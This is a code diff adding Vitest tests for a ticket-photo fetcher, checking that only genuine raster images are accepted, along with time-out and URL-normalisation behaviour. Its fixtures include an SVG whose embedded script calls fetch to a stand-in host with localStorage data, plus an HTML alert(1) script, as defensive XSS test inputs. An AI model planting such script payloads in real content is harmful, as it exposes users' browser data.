@@ -1,4 +1,5 @@
 import { afterEach, describe, expect, it } from 'vitest';
+import type { HttpClient, HttpRequest } from '../../platform/http';
 import { loopbackApp } from '../../server/testing/appFixture';
 import { ScriptedServer } from '../../server/testing/loopback';
 import { fetchTicketPhoto } from './ticketPhoto';
@@ -52,4 +53,63 @@ describe('ticket photo', () => {
       await expect(fetchTicketPhoto(app, address)).rejects.toThrow('Foto konnte nicht geladen werden.');
     },
   );
+
+  const ftyp = (brand: string) => Buffer.concat([Buffer.from([0, 0, 0, 24]), Buffer.from(`ftyp${brand}\0\0\0\0mif1`, 'latin1')]);
+  const SVG = Buffer.from('<svg xmlns="http://www.w3.org/2000/svg"><script>fetch("//x/?k="+localStorage.length)</script></svg>');
+  it.each<[string, Buffer, string, string | null]>([
+    ['a PNG', PNG, 'image/png', 'image/png'],
+    ['a JPEG sent as bytes of no type', Buffer.from([0xff, 0xd8, 0xff, 0xe0, 0, 0x10]), 'application/octet-stream', 'image/jpeg'],
+    ['a GIF', Buffer.from('GIF89a\x01\0\x01\0', 'latin1'), 'image/gif', 'image/gif'],
+    ['a WebP', Buffer.from('RIFF\x1a\0\0\0WEBPVP8 ', 'latin1'), 'image/webp', 'image/webp'],
+    ['a HEIC from a phone camera', ftyp('heic'), 'image/heic', 'image/heic'],
+    ['an AVIF', ftyp('avif'), 'image/avif', 'image/avif'],
+    ['a PNG the server calls SVG', PNG, 'image/svg+xml', 'image/png'],
+    ['an SVG with a script', SVG, 'image/svg+xml', null],
+    ['an SVG the server calls PNG', SVG, 'image/png', null],
+    ['an HTML page the server calls JPEG', Buffer.from('<!doctype html><script>alert(1)</script>'), 'image/jpeg', null],
+    ['an MP4 video, also an ftyp box', ftyp('isom'), 'image/heic', null],
+  ])('%s is shown as %s only when its bytes are a raster picture', async (_name, body, claimed, shownAs) => {
+    const s = (await ScriptedServer.http()).on('GET', '/photos/1', { body, headers: { 'content-type': claimed } });
+    servers.push(s);
+    const { app } = loopbackApp(s);
+    const result = await fetchTicketPhoto(app, `${s.url}/photos/1`).then(
+      (blob) => blob.type,
+      (e: unknown) => (e as Error).message,
+    );
+    expect(result).toBe(shownAs ?? 'Foto konnte nicht geladen werden.');
+  });
+
+  it('waits for a photo that takes longer than the time-out as long as it keeps arriving', async () => {
+    const photo = Buffer.concat([PNG, Buffer.alloc(3000)]);
+    const s = (await ScriptedServer.http()).on('GET', '/photos/big.png', {
+      body: photo,
+      headers: { 'content-type': 'image/png' },
+      fault: 'drip',
+      dripMs: 100,
+      dripPieces: 16,
+    });
+    servers.push(s);
+    const { app } = loopbackApp(s);
+    app.apiTimeoutSeconds = 1;
+    const blob = await fetchTicketPhoto(app, `${s.url}/photos/big.png`);
+    expect(blob.size).toBe(photo.length);
+  });
+
+  it('hands the HTTP client the parsed address, not the text as delivered', async () => {
+    const seen: HttpRequest[] = [];
+    const recording: HttpClient = {
+      send: (request) => {
+        seen.push(request);
+        return Promise.resolve({ status: 200, headers: {}, body: new Uint8Array(PNG) });
+      },
+      sendMultipart: () => Promise.reject(new Error('nicht erwartet')),
+    };
+    const { app, platform } = loopbackApp(null);
+    platform.http = recording;
+    await fetchTicketPhoto(app, 'HTTPS://Tickets.Example:443/fotos/bild 1.png');
+    expect(seen[0]?.url).toBe('https://tickets.example/fotos/bild%201.png');
+    // the time-out for each silence, and minutes for the whole photo
+    expect(seen[0]?.timeoutMs).toBe(5000);
+    expect(seen[0]?.transferLimitMs).toBe(120_000);
+  });
 });
